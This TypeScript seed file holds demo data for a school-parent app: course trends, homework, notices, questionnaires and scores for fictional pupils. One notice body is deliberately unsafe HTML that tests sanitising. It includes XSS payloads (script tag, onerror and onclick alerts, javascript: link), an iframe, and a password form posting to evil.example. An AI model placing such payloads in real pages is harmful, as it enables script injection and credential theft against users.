// School information of the demo schools and pupils: trends per school, subjects, homework for
// today and yesterday, older notices (so the notice list pages), questionnaires per grade with
// every question kind, and learning reports. Days are counted back from today.

// ---- trends ------------------------------------------------------------------------------------

export interface TrendSeed {
  id: number
  schoolId: number
  /** 1 work, 2 record, 3 after-school service, 4 outline */
  publishType: 1 | 2 | 3 | 4
  /** 2 an outside institution's course, 1 the school's own */
  characteristicCourseType: 1 | 2
  courseName: string
  courseRecord?: string
  /** media under the static address, joined with "," when served */
  media: string[]
  /** the institution's name for type 2, else the school's */
  schoolName?: string
  studentName?: string
  workName?: string
  publisher?: string
  daysAgo: number
  time: string
}

/** the demo video, served with range requests */
export const DEMO_VIDEO = 'video/campus-demo.webm'

export const trends: TrendSeed[] = [
  // 杭州市文澜实验小学: every kind, both course kinds, pictures of several extensions, a video, one without pictures
  { id: 9101, schoolId: 101, publishType: 1, characteristicCourseType: 1, courseName: '创意美术', courseRecord: '本周同学们用落叶完成了拼贴画创作。',
    media: ['trend/leaves.jpg', 'trend/painting.PNG', 'trend/crafts.jpeg'], studentName: '王子涵', workName: '秋叶拼贴画', publisher: '李雯老师', daysAgo: 0, time: '15:20:00' },
  { id: 9102, schoolId: 101, publishType: 2, characteristicCourseType: 2, courseName: '机器人编程', courseRecord: '第六课：让小车沿黑线行走。',
    media: [DEMO_VIDEO, 'trend/robot.png'], schoolName: '星火少儿编程中心', publisher: '周健', daysAgo: 1, time: '17:05:00' },
  { id: 9103, schoolId: 101, publishType: 3, characteristicCourseType: 1, courseName: '课后托管·阅读时光',
    media: ['trend/reading.gif', 'trend/library.bmp'], publisher: '教务处', daysAgo: 2, time: '16:40:00' },
  { id: 9104, schoolId: 101, publishType: 4, characteristicCourseType: 1, courseName: '少儿围棋', courseRecord: '本学期共 16 课时：规则与吃子、死活、布局与实战对局。',
    media: [], publisher: '王强老师', daysAgo: 4, time: '09:30:00' },
  { id: 9105, schoolId: 101, publishType: 1, characteristicCourseType: 2, courseName: '陶艺工坊',
    media: ['trend/pottery.svg', 'trend/clay.jfif'], schoolName: '泥趣陶艺', workName: '我的小茶杯', publisher: '陈老师', daysAgo: 6, time: '14:10:00' },
  // 杭州市西溪第二实验小学
  { id: 9201, schoolId: 102, publishType: 3, characteristicCourseType: 1, courseName: '课后服务·趣味数学',
    media: ['trend/math.png'], publisher: '一年级组', daysAgo: 1, time: '16:00:00' },
  { id: 9202, schoolId: 102, publishType: 2, characteristicCourseType: 1, courseName: '合唱团', courseRecord: '合唱团排练《小小少年》。',
    media: [DEMO_VIDEO], publisher: '音乐组', daysAgo: 3, time: '15:45:00' },
  // 杭州市钱塘区启航小学
  { id: 9301, schoolId: 103, publishType: 1, characteristicCourseType: 1, courseName: '书法', media: ['trend/calligraphy.jpg'],
    studentName: '陈一诺', workName: '静夜思', publisher: '书法社', daysAgo: 2, time: '11:00:00' },
  // 杭州市滨江区星澜小学 (104) has none
]

// ---- subjects and homework ------------------------------------------------------------------------

/** the subjects of each school; 杭州市钱塘区启航小学 (103) has none */
export const subjects: Record<number, string[]> = {
  101: ['语文', '数学', '英语', '科学'],
  102: ['语文', '数学'],
  104: ['语文', '数学', '英语'],
  106: ['语文', '数学'],
}

export interface HomeworkSeed {
  /** the pupil's homework record */
  id: number
  studentId: number
  /** 0 today, 1 yesterday */
  daysAgo: number
  /** empty for a school without subjects */
  disciplineName: string
  homeworkText: string
  pictures?: string[]
  /** minutes already reported, or null */
  studentTime: number | null
}

export const homework: HomeworkSeed[] = [
  // 王子涵: today unreported (with pictures), yesterday reported and unreported
  { id: 8101, studentId: 2001, daysAgo: 0, disciplineName: '语文', homeworkText: '1. 朗读第 12 课《总也倒不了的老屋》三遍。\n2. 抄写本课生字词，每个两遍。', pictures: ['homework/chinese-1.png', 'homework/chinese-2.jpg'], studentTime: null },
  { id: 8102, studentId: 2001, daysAgo: 0, disciplineName: '语文', homeworkText: '3. 完成《课堂作业本》第 20 页。', studentTime: null },
  { id: 8103, studentId: 2001, daysAgo: 0, disciplineName: '数学', homeworkText: '完成练习册第 35～36 页，订正课堂错题。', pictures: ['homework/math-1.png'], studentTime: null },
  { id: 8104, studentId: 2001, daysAgo: 0, disciplineName: '英语', homeworkText: '听读 Unit 4 课文录音 15 分钟，背诵单词表。', studentTime: 25 },
  { id: 8105, studentId: 2001, daysAgo: 1, disciplineName: '语文', homeworkText: '预习第 12 课，圈出不认识的字。', studentTime: 25 },
  { id: 8106, studentId: 2001, daysAgo: 1, disciplineName: '数学', homeworkText: '口算练习 50 题。', pictures: ['homework/math-2.png'], studentTime: null },
  { id: 8107, studentId: 2001, daysAgo: 1, disciplineName: '科学', homeworkText: '观察一种植物的叶子并画下来。', studentTime: 40 },
  // 王梓萱
  { id: 8201, studentId: 2002, daysAgo: 0, disciplineName: '语文', homeworkText: '拼音 ai ei ui 各写一行。', studentTime: null },
  { id: 8202, studentId: 2002, daysAgo: 1, disciplineName: '数学', homeworkText: '数一数家里有几把椅子。', studentTime: 10 },
  // 陈一诺: a school without subjects
  { id: 8301, studentId: 2003, daysAgo: 0, disciplineName: '', homeworkText: '完成本周阅读打卡，写一段读后感。', studentTime: null },
  { id: 8302, studentId: 2003, daysAgo: 1, disciplineName: '', homeworkText: '数学周练习卷。', studentTime: 45 },
  // 赵乐言
  { id: 8401, studentId: 2004, daysAgo: 0, disciplineName: '英语', homeworkText: '抄写 Unit 3 单词。', studentTime: null },
]

// ---- older notices --------------------------------------------------------------------------------

const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('')

/** a notice as the home seed lists them */
export interface OlderNoticeSeed {
  id: number
  studentId: number
  notifiName: string
  picture?: string
  notifiContent: string
  status: 0 | 1
  signatureStatus: 0 | 1
  daysAgo: number
  time: string
}

/** 王子涵's older notices: with the newer ones of the home seed there are more than ten, so the list pages */
export const olderNotices: OlderNoticeSeed[] = [
  { id: 7006, studentId: 2001, notifiName: '秋季运动会报名通知', status: 0, signatureStatus: 1, daysAgo: 24, time: '10:20:00',
    notifiContent: p('各位家长：', '秋季运动会将于下月初举行，项目安排见下表，请与孩子商量后提交回执。') +
      '<table><thead><tr><th>项目</th><th>组别</th><th>时间</th></tr></thead><tbody><tr><td>60 米跑</td><td>三年级</td><td>上午 9:00</td></tr><tr><td>跳绳</td><td>三年级</td><td>上午 10:30</td></tr></tbody></table>' },
  { id: 7007, studentId: 2001, notifiName: '网络安全宣传周：请勿点击陌生链接', status: 1, signatureStatus: 1, daysAgo: 27, time: '09:00:00',
    // a body as an unsafe editor might send it: the scripts, frames, forms and handlers must not run
    notifiContent:
      p('各位家长：网络安全宣传周期间，请提醒孩子不要点击陌生链接。') +
      '<script>document.title="被篡改"</script>' +
      '<img src="x" onerror="alert(\'xss\')">' +
      '<p onclick="alert(1)" style="color:#d4380d;position:fixed;top:0;left:0;width:100%;height:100%">点击领取奖品（此段文字不应遮住页面）</p>' +
      '<iframe src="https://evil.example/"></iframe>' +
      '<form action="https://evil.example/"><input name="password" placeholder="请输入密码"><button>提交</button></form>' +
      '<p><a href="javascript:alert(1)">危险链接（不可点击）</a></p>' +
      '<p>更多内容见 <a href="https://www.cac.gov.cn/">国家网信办网站</a>。</p>' },
  { id: 7008, studentId: 2001, notifiName: '图书馆借阅时间调整', picture: 'notice/campus.png', status: 1, signatureStatus: 0, daysAgo: 31, time: '14:30:00',
    notifiContent: p('本学期起，图书馆每天中午 12:00—13:00 开放借阅。') + '<p><img src="/media/notice/campus.png" alt="图书馆"></p>' },
  { id: 7009, studentId: 2001, notifiName: '家长开放课预约', status: 0, signatureStatus: 0, daysAgo: 35, time: '08:40:00',
    notifiContent: p('家长开放课已预约成功，感谢您的参与。') },
  { id: 7010, studentId: 2001, notifiName: '秋季传染病防控告家长书', picture: 'notice/health.png', status: 0, signatureStatus: 1, daysAgo: 40, time: '16:10:00',
    notifiContent: p('秋季是诺如病毒、水痘等传染病的高发期，请家长做好以下几点：', '1. 每日晨检，发现症状及时就医；', '2. 勤洗手、常通风。') },
  { id: 7011, studentId: 2001, notifiName: '教师节感恩活动倡议', status: 1, signatureStatus: 1, daysAgo: 48, time: '11:15:00',
    notifiContent: p('倡议以手写贺卡等方式表达感恩，请勿赠送礼品礼金。') },
  { id: 7012, studentId: 2001, notifiName: '新学期开学通知', picture: 'notice/campus.png', status: 0, signatureStatus: 0, daysAgo: 60, time: '09:00:00',
    notifiContent: p('新学期于 9 月 1 日正式开学，请按时到校报到。') },
]

// ---- questionnaires -------------------------------------------------------------------------------

export interface SurveyOptionSeed {
  id: number
  optionNumber: string
  optionContent: string
}

export interface SurveyQuestionSeed {
  id: number
  title: string
  type: 1 | 2 | 3
  /** 1 required; 0 optional; 2 optional with "取消选择" */
  isRequired: 0 | 1 | 2
  options?: SurveyOptionSeed[]
}

export interface SurveySeed {
  id: number
  schoolId: number
  gradeName: string
  surveyName: string
  /** days from today: negative in the past */
  startDays: number
  endDays: number
  questions: SurveyQuestionSeed[]
  /** answers already given, per pupil: question id → option ids or a text */
  answered?: Record<number, Record<number, number[] | string>>
}

const opts = (base: number, ...texts: string[]): SurveyOptionSeed[] =>
  texts.map((t, i) => ({ id: base + i, optionNumber: String.fromCharCode(65 + i), optionContent: t }))

export const surveys: SurveySeed[] = [
  { id: 6101, schoolId: 101, gradeName: '三年级', surveyName: '三年级课后服务满意度调查', startDays: -3, endDays: 14,
    questions: [
      { id: 61011, title: '您对孩子参加的课后服务总体是否满意？', type: 1, isRequired: 1, options: opts(610110, '非常满意', '满意', '一般', '不满意') },
      { id: 61012, title: '您希望课后服务的结束时间是？', type: 1, isRequired: 2, options: opts(610120, '17:00', '17:30', '18:00') },
      { id: 61013, title: '孩子最喜欢的课后服务内容有哪些？', type: 2, isRequired: 1, options: opts(610130, '作业辅导', '体育活动', '艺术社团', '科技活动', '阅读') },
      { id: 61014, title: '您还希望增加哪些内容？', type: 2, isRequired: 0, options: opts(610140, '编程', '书法', '棋类', '劳动实践') },
      { id: 61015, title: '请简要说明您对课后服务的主要意见。', type: 3, isRequired: 1 },
      { id: 61016, title: '其他建议（选填）', type: 3, isRequired: 0 },
    ] },
  { id: 6102, schoolId: 101, gradeName: '三年级', surveyName: '秋季运动会家长意见征集', startDays: -20, endDays: 10,
    questions: [
      { id: 61021, title: '您是否愿意担任运动会家长志愿者？', type: 1, isRequired: 1, options: opts(610210, '愿意', '视时间而定', '不方便') },
      { id: 61022, title: '您希望增设哪些亲子项目？', type: 2, isRequired: 0, options: opts(610220, '两人三足', '亲子接力', '拔河') },
      { id: 61023, title: '其他意见', type: 3, isRequired: 0 },
    ],
    answered: { 2001: { 61021: [610210], 61022: [610220, 610221], 61023: '希望提前一周通知比赛时间。' } } },
  { id: 6103, schoolId: 101, gradeName: '三年级', surveyName: '暑期安全教育回访', startDays: -80, endDays: -50,
    questions: [{ id: 61031, title: '孩子暑期是否参加过防溺水安全教育？', type: 1, isRequired: 1, options: opts(610310, '是', '否') }] },
  // another grade of the same school: never listed for 王子涵
  { id: 6104, schoolId: 101, gradeName: '五年级', surveyName: '五年级毕业研学意向调查', startDays: -2, endDays: 20,
    questions: [{ id: 61041, title: '是否参加研学？', type: 1, isRequired: 1, options: opts(610410, '参加', '不参加') }] },
  { id: 6201, schoolId: 102, gradeName: '一年级', surveyName: '一年级新生适应情况调查', startDays: -5, endDays: 9,
    questions: [
      { id: 62011, title: '孩子入学后的情绪状态如何？', type: 1, isRequired: 1, options: opts(620110, '很好', '一般', '需要关注') },
      { id: 62012, title: '您希望老师重点关注哪些方面？', type: 2, isRequired: 0, options: opts(620120, '习惯养成', '交友', '饮食') },
      { id: 62013, title: '其他想对老师说的话', type: 3, isRequired: 0 },
    ] },
]

// ---- learning reports -----------------------------------------------------------------------------

export interface ScoreSeed {
  id: number
  studentId: number
  scoreTitle: string
  disciplineName: string
  examDaysAgo: number
  score: number
  maxScore: number
  minScore: number
  avgScore: number
}

/** 陈一诺 (2003) has none */
export const scores: ScoreSeed[] = [
  { id: 5101, studentId: 2001, scoreTitle: '期中考试', disciplineName: '语文', examDaysAgo: 12, score: 92, maxScore: 98, minScore: 61, avgScore: 85.6 },
  { id: 5102, studentId: 2001, scoreTitle: '期中考试', disciplineName: '数学', examDaysAgo: 12, score: 88, maxScore: 100, minScore: 55, avgScore: 82.3 },
  { id: 5103, studentId: 2001, scoreTitle: '期中考试', disciplineName: '英语', examDaysAgo: 11, score: 95, maxScore: 99, minScore: 70, avgScore: 88.1 },
  { id: 5104, studentId: 2001, scoreTitle: '第一次月考', disciplineName: '数学', examDaysAgo: 40, score: 79, maxScore: 98, minScore: 48, avgScore: 80.2 },
  { id: 5105, studentId: 2001, scoreTitle: '第一次月考', disciplineName: '语文', examDaysAgo: 40, score: 86, maxScore: 96, minScore: 58, avgScore: 83 },
  { id: 5106, studentId: 2001, scoreTitle: '第三单元测验', disciplineName: '科学', examDaysAgo: 5, score: 48, maxScore: 50, minScore: 31, avgScore: 43.5 },
  { id: 5201, studentId: 2002, scoreTitle: '期中考试', disciplineName: '语文', examDaysAgo: 12, score: 97, maxScore: 100, minScore: 72, avgScore: 90.4 },
  { id: 5202, studentId: 2002, scoreTitle: '期中考试', disciplineName: '数学', examDaysAgo: 12, score: 100, maxScore: 100, minScore: 66, avgScore: 91.2 },
]
